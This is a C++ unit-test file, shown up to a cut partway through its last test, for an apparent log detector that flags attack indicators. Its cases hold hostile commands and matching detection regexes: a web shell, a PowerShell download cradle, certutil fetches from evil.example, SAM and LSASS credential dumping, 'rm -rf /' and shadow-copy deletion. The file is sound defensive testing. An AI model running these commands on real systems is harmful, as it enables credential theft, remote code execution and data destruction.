/*
 * Drives the detector through Analyze with hand-built records and checks the indicators and the
 * summary fields left on them. Small builders make message, Sysmon and command-line records, and
 * find() picks out the indicator to inspect. Time comes from a fake clock that the tests set or
 * move by hand, so the login window, the sweep and the working hours can be checked to the exact
 * second or minute without sleeping. Each fixture test gets a fresh detector, so the per-address
 * tables do not carry over between tests, but within one test the order of the calls matters.
 */
#include "internal/ioa/ioa.h"

#include <gtest/gtest.h>

#include <ctime>
#include <map>
#include <nlohmann/json.hpp>
#include <random>
#include <string>
#include <vector>

#include "internal/testing/testing.h"

namespace corvane::ioa {
namespace {

using namespace std::chrono_literals;

// The records' own time: nothing here depends on it.
constexpr base::Time kRecordTime{std::chrono::seconds(1'767'225'600)};

// A Monday, 2026-03-02, at the given local time.
base::Time localTime(int day, int hour, int minute) {
  std::tm tm{};
  tm.tm_year = 2026 - 1900;
  // Months count from 0 here, so 2 is March.
  tm.tm_mon = 2;
  tm.tm_mday = day;
  tm.tm_hour = hour;
  tm.tm_min = minute;
  // A negative value lets mktime work out whether summer time applies, so the hour is wall-clock
  // time in whatever zone the tests run.
  tm.tm_isdst = -1;
  return base::Time(std::chrono::seconds(std::mktime(&tm)));
}
// Days of March 2026 for localTime(). The 7th is the Saturday of the same week, and kMonday + 1
// serves as the Tuesday.
constexpr int kMonday = 2;
constexpr int kSaturday = 7;

// The default severity is below high, so the off-hours check ignores these records unless a test
// asks for more.
model::Log messageRecord(std::string message, std::string severity = "info") {
  model::Log log =
      model::New(kRecordTime, "EventLog:Security", "windows_security", "security", severity, "");
  log.Message = std::move(message);
  return log;
}

// Stores the id and the fields as text, which is what the detectors read; a test that needs
// another kind of value sets it afterwards.
model::Log sysmonRecord(std::string event_id, std::map<std::string, std::string> fields) {
  model::Log log = model::New(kRecordTime,
                              "EventLog:Microsoft-Windows-Sysmon/Operational",
                              "windows_sysmon",
                              "sysmon",
                              "info",
                              "Sysmon event");
  auto& raw = model::EnsureRawData(log);
  raw.Set("event_id", std::move(event_id));
  for (auto& [k, v] : fields) {
    raw.Set(k, v);
  }
  return log;
}

// Event 1 is a process creation, so neither the remote-thread nor the process-access detector runs
// on it.
model::Log commandRecord(std::string command_line) {
  return sysmonRecord("1", {{"command_line", std::move(command_line)}});
}

// Returns the first match or null. The pointer lies inside `log`, so the record must stay alive
// and unchanged while it is used. `mitre` separates sets that share a type, such as discovery with
// T1046 for messages and T1087 for command lines.
const model::IOA* find(const model::Log& log, std::string_view type, std::string_view mitre = {}) {
  for (const model::IOA& ioa : log.IOAs) {
    if (ioa.Type == type && (mitre.empty() || ioa.Mitre == mitre)) {
      return &ioa;
    }
  }
  return nullptr;
}

class DetectorTest : public ::testing::Test {
 protected:
  // Declared before the detector, which holds a reference to it and so has to be destroyed first.
  testing::FakeClock clock_{localTime(kMonday, 10, 0)};
  Detector det_{config::WorkHours{}, clock_};

  // Works on its own copy, so a test can pass a temporary or send the same record twice.
  model::Log analyze(model::Log log) {
    det_.Analyze(log);
    return log;
  }
};

// One case (at least) for every rule set, with the pattern that must be reported: the first of its
// set that matches.
TEST_F(DetectorTest, EveryRuleSetTagsItsExample) {
  struct Case {
    std::string text;
    bool command_line;  // in raw_data "command_line" rather than in the message
    std::string type, severity, mitre, pattern;
  };
  const Case cases[] = {
      // The message list.
      {"sudo: jdoe : TTY=pts/0 ; PWD=/home/jdoe ; USER=root ; COMMAND=/bin/bash",
       false,
       "privilege_escalation",
       "high",
       "T1548",
       "(?i)sudo:.*COMMAND="},
      {"sshd[812]: Accepted publickey for deploy from 10.0.0.5 port 50122",
       false,
       "lateral_movement",
       "high",
       "T1021",
       "(?i)sshd.*Accepted publickey for"},
      {"curl -s https://203.0.113.5/x -o /tmp/x",
       false,
       "data_exfiltration",
       "high",
       "T1041",
       R"((?i)(curl|wget) .*https?://[^\s]+ *-o )"},
      {"crontab -e", false, "persistence", "high", "T1053", R"((?i)crontab -[el]\b)"},
      {"iptables -F", false, "defense_evasion", "critical", "T1070", R"((?i)iptables -F\b)"},
      {"nmap -sS 10.0.0.0/24", false, "discovery", "medium", "T1046", R"((?i)\bnmap -)"},
      {"rm -rf / --no-preserve-root",
       false,
       "impact",
       "critical",
       "T1485",
       R"((?i)rm -rf /(\s|$|\*|["']|;))"},
      {"LD_PRELOAD=/tmp/x.so /usr/bin/passwd",
       false,
       "process_injection",
       "high",
       "T1055",
       "(?i)LD_PRELOAD="},
      {"python3 secretsdump.py -just-dc corp/admin@10.0.0.1",
       false,
       "credential_access",
       "critical",
       "T1003",
       R"((?i)\bsecretsdump)"},
      {"<?php system($_GET['c']); ?>",
       false,
       "web_shell",
       "critical",
       "T1505",
       R"((?i)(system|exec|passthru|shell_exec|popen)\s*\(\s*\$_(GET|POST|REQUEST|COOKIE))"},
      {"All your files have been encrypted",
       false,
       "ransomware",
       "critical",
       "T1486",
       "(?i)all your files (have been|are) encrypted"},
      {"iodine -f 10.0.0.1 t.example.com",
       false,
       "dns_tunneling",
       "high",
       "T1071",
       R"((?i)\biodine\b)"},
      {"image loaded: beacon.dll",
       false,
       "c2_communication",
       "critical",
       "T1571",
       R"((?i)beacon\.(dll|exe|ps1|bin))"},
      // The command-line list.
      {"powershell.exe -nop -w hidden -file a.ps1",
       true,
       "powershell_abuse",
       "critical",
       "T1059.001",
       R"((?i)-nop\b.*-w(indowstyle)? *hidden)"},
      {"mshta.exe javascript:alert(1)",
       true,
       "lolbin_abuse",
       "critical",
       "T1218",
       "(?i)mshta.*(http|javascript:|vbscript:)"},
      {R"(reg save HKLM\SAM C:\Temp\sam)",
       true,
       "credential_access",
       "critical",
       "T1003",
       R"((?i)reg (save|export) .*hklm\\(sam|system|security))"},
      {"powershell Set-MpPreference -DisableRealtimeMonitoring $true",
       true,
       "defense_evasion",
       "critical",
       "T1562",
       "(?i)set-mppreference.*-disable"},
      {R"(reg add HKCU\Software\Microsoft\Windows\CurrentVersion\Run /v x /d c:\x.exe)",
       true,
       "persistence",
       "high",
       "T1547",
       R"((?i)reg add.*\\(run|runonce)\b)"},
      {"wbadmin delete catalog -quiet",
       true,
       "impact",
       "critical",
       "T1490",
       R"((?i)wbadmin(\.exe)? +delete +(catalog|systemstatebackup|backup))"},
      {"mstsc /v:srv01", true, "lateral_movement", "high", "T1021", R"((?i)mstsc.*\/v:)"},
      {"whoami /priv",
       true,
       "discovery",
       "medium",
       "T1087",
       R"((?i)whoami(\.exe)? +\/(priv|groups|all))"},
      {"inject.exe --method NtCreateThreadEx --pid 4",
       true,
       "process_injection",
       "critical",
       "T1055",
       "(?i)ntcreatethreadex"},
      {"fodhelper.exe", true, "privilege_escalation", "high", "T1548", "(?i)fodhelper"},
      {"powershell -ExecutionPolicy Bypass -File x.ps1",
       true,
       "powershell_policy_bypass",
       "medium",
       "T1059.001",
       "(?i)-exec(utionpolicy)? *bypass"},
  };
  for (const Case& c : cases) {
    // A command row puts its text in raw_data only, so its indicator shows that the command line
    // was read.
    model::Log log =
        c.command_line ? analyze(commandRecord(c.text)) : analyze(messageRecord(c.text));
    const model::IOA* ioa = find(log, c.type, c.mitre);
    // Stops the test here because the next lines dereference the pointer; the JSON shows what was
    // found instead.
    ASSERT_NE(ioa, nullptr) << c.text << " -> " << model::ToJSON(log);
    EXPECT_EQ(ioa->Severity, c.severity) << c.text;
    EXPECT_EQ(ioa->Pattern, c.pattern) << c.text;
    // A rule indicator is identified by its pattern; Tool is filled for entries of the tool and
    // scanner lists.
    EXPECT_EQ(ioa->Tool, "");
  }
}

TEST_F(DetectorTest, MatchingIgnoresLetterCase) {
  // The text is lowered before the scan, but the indicator reports the pattern as it is written in
  // the rule set, prefix included.
  model::Log log = analyze(messageRecord(R"(PSEXEC.EXE \\srv01 cmd)"));
  const model::IOA* ioa = find(log, "lateral_movement", "T1021");
  ASSERT_NE(ioa, nullptr);
  EXPECT_EQ(ioa->Pattern, "(?i)psexec");
}

TEST_F(DetectorTest, PowerShellScriptBlockWithoutCommandLineUsesTheMessage) {
  model::Log log = messageRecord(
      "MessageNumber=1; MessageTotal=1; ScriptBlockText=IEX (New-Object "
      "Net.WebClient).DownloadString('http://203.0.113.9/a'); ScriptBlockId=x",
      "low");
  log.EventType = "windows_powershell";
  log = analyze(log);
  // This type comes from the command-line list, yet only the message holds the script: "IEX ("
  // matches because the pattern allows spaces before the bracket. The indicator is critical, which
  // lifts the record from low.
  const model::IOA* ioa = find(log, "powershell_abuse");
  ASSERT_NE(ioa, nullptr);
  EXPECT_EQ(ioa->Pattern, R"((?i)iex *\()");
  EXPECT_EQ(ioa->Mitre, "T1059.001");
  EXPECT_EQ(log.Severity, "critical");
}

TEST_F(DetectorTest, VssadminGivesRansomwareThenImpact) {
  model::Log log = commandRecord("vssadmin delete shadows /all /quiet");
  // Sysmon's message carries the command line too.
  log.Message =
      "Image=C:\\Windows\\System32\\vssadmin.exe; CommandLine=vssadmin delete shadows "
      "/all /quiet";
  log = analyze(log);
  // Each list contributes one indicator for the same command. The message list is added first, so
  // ransomware comes before impact and names the record.
  ASSERT_EQ(log.IOAs.size(), 2u) << model::ToJSON(log);
  EXPECT_EQ(log.IOAs[0].Type, "ransomware");
  EXPECT_EQ(log.IOAs[0].Mitre, "T1486");
  EXPECT_EQ(log.IOAs[1].Type, "impact");
  EXPECT_EQ(log.IOAs[1].Mitre, "T1490");
  EXPECT_EQ(log.IOA, "ransomware");
  EXPECT_EQ(log.IOASeverity, "critical");
  EXPECT_EQ(log.Severity, "critical");
}

TEST_F(DetectorTest, LolbinDownloadFromLoopbackOnlyIsNotAbuse) {
  struct Case {
    std::string command_line;
    bool want;
  };
  // In the second row a single remote URL beside the local one is enough for a report. In the
  // fourth the loopback address is only a query parameter of a remote URL. The last row has no URL
  // at all, which does not count as loopback only.
  const Case cases[] = {
      {"certutil.exe -urlcache -split -f http://127.0.0.1:8080/tools/app.msi app.msi", false},
      {"certutil.exe -urlcache -split -f http://127.0.0.1:8080/tools/app.msi app.msi "
       "http://203.0.113.50/p.exe",
       true},
      {"certutil.exe -urlcache -split -f http://203.0.113.50/p.exe p.exe", true},
      {"certutil.exe -urlcache -f http://evil.example/?u=http://localhost/ p.exe", true},
      {"certutil.exe -decode a.b64 a.exe", true},
  };
  for (const Case& c : cases) {
    model::Log log = analyze(commandRecord(c.command_line));
    EXPECT_EQ(find(log, "lolbin_abuse") != nullptr, c.want) << c.command_line;
  }
}

TEST_F(DetectorTest, RecordSeverityIsOnlyRaised) {
  // The same medium finding meets a record above it and, further down, one below it: critical
  // stays critical, low becomes medium.
  model::Log log = analyze(messageRecord("nmap -sV 10.0.0.1", "critical"));
  ASSERT_NE(find(log, "discovery"), nullptr);
  EXPECT_EQ(log.IOASeverity, "medium");
  EXPECT_EQ(log.Severity, "critical");

  log = analyze(messageRecord("nmap -sV 10.0.0.1", "low"));
  EXPECT_EQ(log.Severity, "medium");
}

TEST_F(DetectorTest, WorstSeverityWinsAndTheFirstWinsATie) {
  // lateral_movement (high) is found before credential_access (critical) and
  // c2_communication (critical).
  model::Log log = analyze(messageRecord("psexec then mimikatz over meterpreter"));
  // Only a minimum is asserted, since other lists may match the same words.
  ASSERT_GE(log.IOAs.size(), 3u);
  EXPECT_EQ(log.IOA, "lateral_movement");
  // The first entry is only high: the type follows position in the list, the severity follows
  // rank.
  EXPECT_EQ(log.IOASeverity, "critical");
}

TEST_F(DetectorTest, SameNamedRuleSetsBothAdd) {
  // The type credential_access exists in both the message list and the command-line list. The two
  // findings are kept side by side rather than merged, and their patterns tell which list each
  // came from.
  model::Log log = commandRecord("mimikatz.exe sekurlsa::logonpasswords");
  log.Message = "CommandLine=mimikatz.exe sekurlsa::logonpasswords";
  log = analyze(log);
  const model::IOA* msg = find(log, "credential_access", "T1003");
  ASSERT_NE(msg, nullptr);
  size_t n = 0;
  for (const model::IOA& ioa : log.IOAs) {
    n += ioa.Type == "credential_access" ? 1 : 0;
  }
  EXPECT_EQ(n, 2u) << model::ToJSON(log);
  EXPECT_EQ(log.IOAs[0].Pattern, R"((?i)\bmimikatz\b)");
  EXPECT_EQ(log.IOAs[1].Pattern, "(?i)sekurlsa|lsadump|dcsync|kerberoast");
}

TEST_F(DetectorTest, IndicatorsTheRecordCarriedFollowTheBuiltInOnes) {
  // Plays the part of a match made before the detector ran; its pattern identifies it after the
  // merge.
  model::IOA early{.Type = "sigma", .Severity = "critical", .Pattern = "sigma:r1"};
  model::Log log = messageRecord("nmap -sV 10.0.0.1", "info");
  log.IOAs = {early};
  log.IOA = "sigma";
  log.IOASeverity = "critical";
  log = analyze(log);
  // The nmap message gives a medium discovery, which goes in front and names the record, while the
  // carried critical entry still decides both severities.
  ASSERT_EQ(log.IOAs.size(), 2u);
  EXPECT_EQ(log.IOAs[0].Type, "discovery");
  EXPECT_EQ(log.IOAs[1].Pattern, "sigma:r1");
  EXPECT_EQ(log.IOA, "discovery");
  EXPECT_EQ(log.IOASeverity, "critical") << "the worst of the whole list";
  EXPECT_EQ(log.Severity, "critical");

  // When nothing is found Analyze returns before the merge, so the carried indicator is present
  // once, not twice, and the summary keeps its old type.
  model::Log quiet = messageRecord("nothing to see", "low");
  quiet.IOAs = {early};
  quiet.IOA = "sigma";
  quiet.IOASeverity = "critical";
  quiet = analyze(quiet);
  ASSERT_EQ(quiet.IOAs.size(), 1u);
  EXPECT_EQ(quiet.IOA, "sigma");
}

TEST_F(DetectorTest, RecordWithoutIndicatorsIsUnchanged) {
  model::Log log = commandRecord(R"(C:\Windows\system32\svchost.exe -k netsvcs -p -s Schedule)");
  log.Message = "Process Create: svchost";
  log.Severity = "low";
  // Comparing the whole JSON covers each serialised field, not just the indicator ones.
  const std::string before = model::ToJSON(log);
  det_.Analyze(log);
  EXPECT_EQ(model::ToJSON(log), before);
}

TEST_F(DetectorTest, BruteForceCountsAttemptsPerAddressInAFiveMinuteWindow) {
  // Sends one failed login from `ip` at the clock's current time and returns the severity of its
  // indicator, which is where the running count shows.
  auto attempt = [&](std::string ip) {
    model::Log log = messageRecord("sshd[99]: Failed password for root from x port 22 ssh2");
    log.NetworkSrcIP = std::move(ip);
    log = analyze(log);
    const model::IOA* ioa = find(log, "brute_force");
    EXPECT_NE(ioa, nullptr);
    EXPECT_EQ(ioa->Mitre, "T1110");
    EXPECT_EQ(ioa->Pattern, "");
    return ioa == nullptr ? std::string() : ioa->Severity;
  };
  // Attempts 1 to 5 fall at 0, 10, 20, 30 and 40 seconds. The clock then stands at 50 for the
  // sixth, the first count above 5.
  for (int i = 1; i <= 5; i++) {
    EXPECT_EQ(attempt("10.0.0.9"), "medium") << i;
    clock_.Advance(10s);
  }
  EXPECT_EQ(attempt("10.0.0.9"), "high");
  // These come at 51 to 64 seconds, so nothing has left the 300-second window and the count climbs
  // to 20, still high.
  for (int i = 7; i <= 20; i++) {
    clock_.Advance(1s);
    EXPECT_EQ(attempt("10.0.0.9"), "high") << i;
  }
  clock_.Advance(1s);
  // The 21st attempt, at 65 seconds, is the first count above 20.
  EXPECT_EQ(attempt("10.0.0.9"), "critical");
  // Another address has its own count; no address means no count at all.
  EXPECT_EQ(attempt("10.0.0.10"), "medium");
  // Thirty attempts would reach critical if the empty address were counted like any other.
  for (int i = 0; i < 30; i++) {
    EXPECT_EQ(attempt(""), "medium");
  }
  // 301 seconds after the last attempt the window is empty again.
  clock_.Advance(301s);
  EXPECT_EQ(attempt("10.0.0.9"), "medium");
}

TEST_F(DetectorTest, BruteForceWindowDropsOnlyOldAttempts) {
  auto attempt = [&] {
    model::Log log = messageRecord("pam_unix(sshd:auth): authentication failure; rhost=x");
    log.NetworkSrcIP = "10.0.0.9";
    return analyze(log).IOASeverity;
  };
  // The clock does not move in this loop, so all five attempts share one time and later leave the
  // window together.
  for (int i = 0; i < 5; i++) {
    attempt();
  }
  clock_.Advance(200s);
  EXPECT_EQ(attempt(), "high");  // six within 300 s
  clock_.Advance(100s);          // the first five are now exactly 300 s old
  // An attempt exactly 300 seconds old is already outside. That leaves the ones made at 200 and
  // 300 seconds, a count of 2.
  EXPECT_EQ(attempt(), "medium");
}

TEST_F(DetectorTest, SuspiciousPortOnlyWithoutAC2Match) {
  // The text matches no C2 rule, so the indicator can only come from the port field.
  model::Log log = messageRecord("Connexió sospitosa 203.0.113.7:4444", "high");
  log.NetworkPort = 4444;
  log = analyze(log);
  const model::IOA* ioa = find(log, "c2_suspicious_port");
  ASSERT_NE(ioa, nullptr);
  EXPECT_EQ(ioa->Port, 4444);
  EXPECT_EQ(ioa->Severity, "high");
  EXPECT_EQ(ioa->Mitre, "T1571");

  // The same wording with an unlisted port gives nothing, which shows that the port number made
  // the difference above.
  log = messageRecord("Connexió sospitosa 203.0.113.7:9999", "high");
  log.NetworkPort = 9999;
  EXPECT_TRUE(analyze(log).IOAs.empty());

  // The port is consulted only when the message has no C2 match, so one connection is not reported
  // twice.
  log = messageRecord("meterpreter session on 4444", "high");
  log.NetworkPort = 4444;
  log = analyze(log);
  EXPECT_NE(find(log, "c2_communication"), nullptr);
  EXPECT_EQ(find(log, "c2_suspicious_port"), nullptr);
}

TEST_F(DetectorTest, HackingToolsAndScannerUserAgents) {
  struct Case {
    std::string message;
    std::string type;  // empty: no indicator
    std::string tool;
  };
  // The first two rows pin whole-word matching: "beef" inside "beefsteak" is no hit, "beef" on its
  // own is. The next two show that the message's capitals do not matter and that the entry is
  // reported in lower case.
  const Case cases[] = {
      {"ordered a beefsteak", "", ""},
      {"beef -x start", "suspicious_process", "beef"},
      {"Started MSFConsole v6", "suspicious_process", "msfconsole"},
      {"GET /login User-Agent: Nikto/2.5.0", "scanner_user_agent", "nikto"},
      {"User-Agent: python-requests/2.31", "scanner_user_agent", "python-requests"},
  };
  for (const Case& c : cases) {
    model::Log log = analyze(messageRecord(c.message));
    if (c.type.empty()) {
      EXPECT_TRUE(log.IOAs.empty()) << c.message;
      continue;
    }
    const model::IOA* ioa = find(log, c.type);
    ASSERT_NE(ioa, nullptr) << c.message;
    // A list indicator carries the same entry in both fields, for the tool list and the scanner
    // list alike.
    EXPECT_EQ(ioa->Tool, c.tool);
    EXPECT_EQ(ioa->Agent, c.tool);
  }
  // sqlmap is both a tool and a scanner, each found by its own list.
  model::Log log = analyze(messageRecord("User-Agent: sqlmap/1.7"));
  ASSERT_NE(find(log, "suspicious_process"), nullptr);
  EXPECT_EQ(find(log, "suspicious_process")->Mitre, "T1588");
  ASSERT_NE(find(log, "scanner_user_agent"), nullptr);
  EXPECT_EQ(find(log, "scanner_user_agent")->Severity, "medium");
  EXPECT_EQ(find(log, "scanner_user_agent")->Mitre, "T1595");
}

TEST_F(DetectorTest, PortScanAfterSixteenDistinctPorts) {
  // The default message contains "connection", the word portScan() requires before it looks at the
  // port.
  auto probe = [&](std::string ip, int32_t port, std::string message = "connection attempt") {
    model::Log log = messageRecord(std::move(message));
    log.NetworkSrcIP = std::move(ip);
    log.NetworkPort = port;
    return analyze(log);
  };
  // Fifteen distinct ports only equal the threshold, which has to be exceeded.
  for (int32_t p = 1; p <= 15; p++) {
    EXPECT_EQ(find(probe("10.0.0.7", p), "port_scan"), nullptr) << p;
  }
  EXPECT_EQ(find(probe("10.0.0.7", 15), "port_scan"), nullptr);  // a repeat adds nothing
  EXPECT_EQ(find(probe("10.0.0.7", 16, "Connexió"), "port_scan"), nullptr);  // not a connection
  // Port 16 was turned away before it was stored, so 17 is the 16th distinct port and Ports reads
  // 16.
  model::Log log = probe("10.0.0.7", 17);
  const model::IOA* ioa = find(log, "port_scan");
  ASSERT_NE(ioa, nullptr);
  EXPECT_EQ(ioa->Ports, 16);
  EXPECT_EQ(ioa->Severity, "high");
  EXPECT_EQ(ioa->Mitre, "T1046");
  // Without a source address there is no entry to add the port to.
  EXPECT_EQ(find(probe("", 18), "port_scan"), nullptr);
}

TEST_F(DetectorTest, SweepResetsPortTablesWhenTooManyAddresses) {
  auto probe = [&](std::string ip, int32_t port) {
    model::Log log = messageRecord("connection attempt");
    log.NetworkSrcIP = std::move(ip);
    log.NetworkPort = port;
    return analyze(log);
  };
  for (int i = 0; i < 4097; i++) {
    probe("10.1." + std::to_string(i / 256) + "." + std::to_string(i % 256), 80);
  }
  // Fifteen ports leave this address one short of an indicator.
  for (int32_t p = 1; p <= 15; p++) {
    probe("10.0.0.7", p);
  }
  // The sweep runs from the brute-force detector, at most every 600 seconds.
  clock_.Advance(601s);
  // The message has to match the brute-force rule and carry an address, because a login without
  // one returns before the sweep. Its own address does not matter.
  model::Log fail = messageRecord("Failed password for root");
  fail.NetworkSrcIP = "10.0.0.8";
  analyze(fail);
  // Had the table been kept, this would be the 16th port and be reported; after the sweep it is
  // the first one again.
  EXPECT_EQ(find(probe("10.0.0.7", 16), "port_scan"), nullptr);
}

TEST(OffHoursTest, WorkingHoursAndDays) {
  struct Case {
    std::string name;
    config::WorkHours hours;
    int day, hour, minute;
    std::string severity;
    std::string want;  // the indicator's time, empty for none
  };
  // An empty day list stands for Monday to Friday.
  const config::WorkHours office{"08:00", "18:00", {}};
  const config::WorkHours night{"22:00", "06:00", {}};
  // Both bounds are working time, so 18:00 is silent and 18:01 is not. The rows with an unusable
  // bound are set on a Saturday, when a working check would report, so their silence shows that
  // the check is off. For the night shift the day that counts is the one on which it began: Monday
  // 03:00 belongs to Sunday and is reported, Saturday 03:00 belongs to Friday and is not.
  const Case cases[] = {
      {"after the end", office, kMonday, 18, 1, "high", "18:01"},
      {"at the end", office, kMonday, 18, 0, "high", ""},
      {"at the start", office, kMonday, 8, 0, "critical", ""},
      {"before the start", office, kMonday, 7, 59, "critical", "07:59"},
      {"weekend", office, kSaturday, 12, 0, "high", "12:00"},
      {"info record", office, kMonday, 20, 0, "info", ""},
      {"medium record", office, kMonday, 20, 0, "medium", ""},
      {"listed days", {"08:00", "18:00", {"Sat"}}, kSaturday, 12, 0, "high", ""},
      {"days are case-sensitive", {"08:00", "18:00", {"sat"}}, kSaturday, 12, 0, "high", "12:00"},
      {"unparsable start", {"8h", "18:00", {}}, kSaturday, 12, 0, "high", ""},
      {"no end", {"08:00", "", {}}, kSaturday, 12, 0, "high", ""},
      {"night shift evening", night, kMonday, 23, 0, "high", ""},
      {"night shift small hours", night, kMonday + 1, 3, 0, "high", ""},
      {"night shift midday", night, kMonday, 12, 0, "high", "12:00"},
      {"after Sunday evening, no shift", night, kMonday, 3, 0, "high", "03:00"},
      {"Friday's shift into Saturday", night, kSaturday, 3, 0, "high", ""},
  };
  for (const Case& c : cases) {
    // The hours are fixed when a detector is built, so each row needs its own. The clock comes
    // first because the detector refers to it until it is destroyed.
    testing::FakeClock clock(localTime(c.day, c.hour, c.minute));
    Detector det(c.hours, clock);
    // The severity given here is the one the check looks at; only high and critical records are
    // examined.
    model::Log log = messageRecord("Logon", c.severity);
    det.Analyze(log);
    const model::IOA* ioa = find(log, "off_hours_suspicious_activity");
    if (c.want.empty()) {
      EXPECT_EQ(ioa, nullptr) << c.name;
      continue;
    }
    ASSERT_NE(ioa, nullptr) << c.name;
    EXPECT_EQ(ioa->Time, c.want) << c.name;
    EXPECT_EQ(ioa->Severity, "high");
    EXPECT_EQ(ioa->Mitre, "T1078");
  }
}

TEST_F(DetectorTest, RemoteThreads) {
  struct Case {
    std::string name;
    std::string target, module, function;
    std::string severity;  // empty: no indicator
    std::string pattern;
  };
  const std::string csrss = R"(C:\Windows\System32\csrss.exe)";
  // A non-system module is critical when it enters csrss or winlogon, but not reported for an
  // ordinary program. A missing module or a library-loading start function is high even there. The
  // console-control row differs from the first only in its start function, which is enough to
  // silence it. The expected texts hold the target and the function name in lower case.
  const Case cases[] = {
      {"non-system module into csrss",
       csrss,
       R"(C:\Users\user1\a.dll)",
       "",
       "critical",
       R"(fil remot cap a c:\windows\system32\csrss.exe des d'un mòdul no de sistema)"},
      {"console control", csrss, R"(C:\Users\user1\a.dll)", "CtrlRoutine", "", ""},
      {"no module",
       R"(C:\Program Files\App\app.exe)",
       "",
       "",
       "high",
       R"(fil remot sense mòdul associat (possible shellcode) cap a c:\program files\app\app.exe)"},
      {"loads a library",
       R"(C:\Program Files\App\app.exe)",
       R"(C:\Windows\System32\kernel32.dll)",
       "LoadLibraryW",
       "high",
       "fil remot que carrega una DLL en un altre procés (loadlibraryw)"},
      {"system module into lsass",
       R"(C:\Windows\System32\lsass.exe)",
       R"(C:\Windows\System32\ntdll.dll)",
       "",
       "",
       ""},
      {"module into an ordinary process",
       R"(C:\Program Files\App\app.exe)",
       R"(C:\Users\user1\a.dll)",
       "",
       "",
       ""},
      {"unknown target", "<unknown process>", "", "", "", ""},
      {"empty target", "", "", "", "", ""},
      {"look-alike system folder",
       R"(C:\Windows\System32\winlogon.exe)",
       R"(C:\Users\user1\Windows\System32\a.dll)",
       "",
       "critical",
       R"(fil remot cap a c:\windows\system32\winlogon.exe des d'un mòdul no de sistema)"},
  };
  for (const Case& c : cases) {
    // The spaces around the id check that it is trimmed before it is compared. Empty strings stand
    // for fields the event left blank.
    model::Log log = analyze(sysmonRecord(
        " 8 ",
        {{"targetimage", c.target}, {"startmodule", c.module}, {"startfunction", c.function}}));
    const model::IOA* ioa = find(log, "process_injection");
    if (c.severity.empty()) {
      EXPECT_EQ(ioa, nullptr) << c.name;
      continue;
    }
    ASSERT_NE(ioa, nullptr) << c.name;
    EXPECT_EQ(ioa->Severity, c.severity) << c.name;
    EXPECT_EQ(ioa->Mitre, "T1055");
    EXPECT_EQ(ioa->Pattern, c.pattern) << c.name;
  }
  // Only event 8 is a remote thread.
  model::Log other = analyze(sysmonRecord("1", {{"targetimage", csrss}, {"startmodule", "x"}}));
  EXPECT_EQ(find(other, "process_injection"), nullptr);
}

TEST_F(DetectorTest, LsassAccess) {
  const std::string lsass = R"(C:\Windows\System32\lsass.exe)";
  const std::string dumper = R"(C:\Users\user1\Downloads\dump.exe)";
  struct Case {
    std::string name;
    std::string target, access, source;
    bool trusted;         // the trusted-image check's answer
    std::string pattern;  // empty: no indicator
  };
  // The mask 0x1FFFFF contains bit 0x10, so in the signed row only the trust check prevents a
  // report. The rows with an unknown or empty source set that check to yes and still expect one:
  // its answer counts only for a real path. Unlike the remote-thread texts, these keep the letter
  // case of the source path.
  const Case cases[] = {
      {"unsigned dumper",
       lsass,
       "0x1010",
       dumper,
       false,
       R"(accés de lectura a la memòria de LSASS des de C:\Users\user1\Downloads\dump.exe)"},
      {"no memory read", lsass, "0x1000", dumper, false, ""},
      {"system image", lsass, "0x1010", R"(C:\Windows\System32\taskmgr.exe)", false, ""},
      {"signed image", lsass, "0x1FFFFF", R"(C:\Program Files\Vendor\agent.exe)", true, ""},
      {"another target", R"(C:\Windows\explorer.exe)", "0x1010", dumper, false, ""},
      {"unknown source",
       lsass,
       "0x1410 (PROCESS_VM_READ)",
       "<unknown process>",
       true,
       "accés de lectura a la memòria de LSASS des de <unknown process>"},
      {"no source", lsass, "0x10", "", true, "accés de lectura a la memòria de LSASS"},
      {"system process name", lsass, "0x1010", R"(D:\Tools\csrss.exe)", false, ""},
      {"look-alike system folder",
       lsass,
       "0x1010",
       R"(C:\Users\user1\Windows\System32\d.exe)",
       false,
       R"(accés de lectura a la memòria de LSASS des de C:\Users\user1\Windows\System32\d.exe)"},
  };
  for (const Case& c : cases) {
    // Replaces the check of the previous row on the same detector. The lambda refers to the
    // current row, so it may only be called within this iteration.
    det_.SetTrustedImageFunc([&](const std::string&) { return c.trusted; });
    model::Log log = analyze(sysmonRecord(
        "10", {{"targetimage", c.target}, {"grantedaccess", c.access}, {"sourceimage", c.source}}));
    // The longer technique id separates this indicator from the credential_access rule sets, which
    // use T1003.
    const model::IOA* ioa = find(log, "credential_access", "T1003.001");
    if (c.pattern.empty()) {
      EXPECT_EQ(ioa, nullptr) << c.name;
      continue;
    }
    ASSERT_NE(ioa, nullptr) << c.name;
    EXPECT_EQ(ioa->Severity, "critical");
    EXPECT_EQ(ioa->Pattern, c.pattern) << c.name;
    EXPECT_EQ(log.Severity, "critical");
  }
}

TEST_F(DetectorTest, LsassAccessWithoutTrustCheckTrustsNothing) {
  // No check has been set, so the stored function is empty. It has to be read as a "no" and not
  // called, as calling an empty std::function throws. The path lies outside the system
  // directories, so nothing else excuses it.
  model::Log log = analyze(sysmonRecord("10",
                                        {{"targetimage", R"(C:\Windows\System32\lsass.exe)"},
                                         {"grantedaccess", "0x1010"},
                                         {"sourceimage", R"( C:\Program Files\Vendor\a.exe )"}}));
  ASSERT_NE(find(log, "credential_access", "T1003.001"), nullptr);
}

// The trust check may be slow and may call back into the agent: it runs without the detector's
// lock, so using the detector from inside it does not deadlock.
TEST_F(DetectorTest, TrustCheckRunsOutsideTheLock) {
  int calls = 0;
  det_.SetTrustedImageFunc([&](const std::string& path) {
    calls++;
    EXPECT_EQ(path, R"(C:\Tools\a.exe)");
    // Takes the detector's lock from inside the check and drops the stored function while it is
    // running. That works because Analyze calls a copy it fetched beforehand, with the lock
    // already released.
    det_.SetTrustedImageFunc(nullptr);
    return true;
  });
  auto record = sysmonRecord("10",
                             {{"targetimage", R"(C:\Windows\System32\lsass.exe)"},
                              {"grantedaccess", "0x1010"},
                              {"sourceimage", R"(C:\Tools\a.exe)"}});
  // The check answered yes before removing itself, and that answer still holds for this record.
  EXPECT_EQ(find(analyze(record), "credential_access"), nullptr);
  EXPECT_EQ(calls, 1);
  // The check replaced itself with none: now nothing is trusted.
  EXPECT_NE(find(analyze(record), "credential_access"), nullptr);
}

TEST_F(DetectorTest, BadInputNeverFails) {
  // A fixed seed gives the same bytes on every run, so a failure can be repeated.
  std::mt19937 rng(11);
  auto bytes = [&](size_t n) {
    std::string s(n, '\0');
    for (char& c : s) {
      c = static_cast<char>(rng() % 256);
    }
    return s;
  };
  std::vector<model::Log> records;
  records.push_back(model::Log{});
  records.push_back(messageRecord(""));
